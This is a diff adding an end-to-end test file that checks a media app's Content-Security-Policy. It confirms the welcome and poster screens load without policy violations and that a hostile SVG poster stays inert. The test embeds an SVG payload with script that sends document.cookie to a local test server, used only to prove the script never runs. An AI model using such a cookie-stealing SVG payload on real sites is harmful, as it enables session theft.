@@ -1,0 +1,104 @@
+// The app under its Content-Security-Policy, through the real host: it starts and shows the welcome
+// screen, and a seeded profile reaches the home screen with posters, without one policy violation;
+// a hostile SVG poster is an <img> of the host's image address and, opened on its own, runs nothing.
+import http from 'node:http';
+import type { AddressInfo } from 'node:net';
+import { mkdirSync } from 'node:fs';
+import type { Page } from 'playwright-core';
+import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
+import { openApp, type AppUnderTest } from './harness';
+import { openTabFromDock } from './home-dock';
+import { openSeededApp } from './startup-state';
+import { startAdminServer } from '../test/fixtures/admin-server';
+import { startProviderServer } from '../test/fixtures/provider-server';
+
+mkdirSync('test-results', { recursive: true });
+
+/** Every policy violation the page reports, from its console and from the DOM event. */
+function watchViolations(page: Page): string[] {
+  const seen: string[] = [];
+  page.on('console', (m) => {
+    if (/Content Security Policy|Refused to/i.test(m.text())) seen.push(m.text());
+  });
+  void page.addInitScript(() => {
+    document.addEventListener('securitypolicyviolation', (e) => console.error(`Refused to load: CSP ${e.violatedDirective} ${e.blockedURI}`));
+  });
+  return seen;
+}
+
+let provider: Awaited<ReturnType<typeof startProviderServer>>;
+let admin: Awaited<ReturnType<typeof startAdminServer>>;
+let hostile: http.Server;
+let scriptRan = 0;
+const HOSTILE_SVG = (port: number) =>
+  `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10"><rect width="10" height="10" fill="#f39"/>` +
+  `<script>new Image().src="http://127.0.0.1:${port}/ran?"+document.cookie;fetch("/host/device").then(()=>fetch("http://127.0.0.1:${port}/ran"))</script></svg>`;
+
+beforeAll(async () => {
+  provider = await startProviderServer({ catalog: { live: 20, movies: 60, series: 10 } });
+  admin = await startAdminServer({ providerUrl: provider.url });
+  hostile = http.createServer((req, res) => {
+    if (req.url?.startsWith('/ran')) {
+      scriptRan++;
+      return void res.end();
+    }
+    res.writeHead(200, { 'content-type': 'image/svg+xml' }).end(HOSTILE_SVG((hostile.address() as AddressInfo).port));
+  });
+  await new Promise<void>((r) => hostile.listen(0, '127.0.0.1', r));
+});
+afterAll(async () => {
+  await admin?.close();
+  await provider?.close();
+  await new Promise((r) => hostile?.close(r));
+});
+
+describe('the app under its Content-Security-Policy', () => {
+  let app: AppUnderTest;
+  let violations: string[];
+  beforeEach(async () => {
+    app = await openApp();
+    violations = watchViolations(app.page);
+  });
+  afterEach(async () => {
+    await app?.close();
+  });
+
+  it('starts, adds nothing and shows the welcome screen with no violation', async () => {
+    const answer = await app.page.goto(app.url);
+    const policy = answer!.headers()['content-security-policy'] ?? '';
+    expect(policy).toContain("script-src 'self'");
+    expect(policy).toContain("object-src 'none'");
+    await app.page.waitForSelector('[data-testid="welcome-screen"]', { timeout: 20000 });
+    // No inline script or style element of the app's own.
+    expect(await app.page.$$eval('script:not([src])', (s) => s.length)).toBe(0);
+    await app.page.screenshot({ path: 'test-results/page-policy-welcome.png' });
+    expect(violations).toEqual([]);
+  });
+
+  it('reaches the home screen and shows the movies tab’s posters with no violation', async () => {
+    await openSeededApp(app, { adminPort: admin.port, providerUrl: provider.url, settings: { interactionMode: 'tv' } });
+    await openTabFromDock(app.page, 'movies');
+    await app.page.waitForSelector('[data-testid="poster-cell"]');
+    await expect
+      .poll(() => app.page.$$eval('[data-testid="poster-cell"] [data-testid="poster-image"][data-state="ready"]', (e) => e.length), { timeout: 15000 })
+      .toBeGreaterThan(0);
+    await app.page.screenshot({ path: 'test-results/page-policy-posters.png' });
+    expect(violations).toEqual([]);
+  });
+
+  it('shows a hostile SVG poster from the host image address, and the address opened on its own runs no script', async () => {
+    const svgUrl = `http://127.0.0.1:${(hostile.address() as AddressInfo).port}/poster.svg`;
+    await app.page.goto(`${app.url}browse.html?provider=${encodeURIComponent(provider.url)}&images=1&svg=${encodeURIComponent(svgUrl)}`);
+    const cell = '[data-case="svg-file"]';
+    await expect.poll(() => app.page.getAttribute(`${cell} [data-testid="network-image"]`, 'data-state'), { timeout: 8000 }).toBe('ready');
+    const src = (await app.page.getAttribute(`${cell} img`, 'src'))!;
+    expect(new URL(src).pathname).toBe('/host/image');
+    expect(await app.page.$$('img[src^="blob:"]').then((all) => Promise.all(all.map((i) => i.evaluate((e) => (e as HTMLImageElement).src))))).not.toContainEqual(expect.stringContaining('svg'));
+    // Opened as a page (a new tab from the image), the SVG document is sandboxed: its script never runs.
+    const opened = await app.browser.newPage();
+    await opened.goto(src);
+    await new Promise((r) => setTimeout(r, 500));
+    await opened.close();
+    expect(scriptRan).toBe(0);
+  });
+});
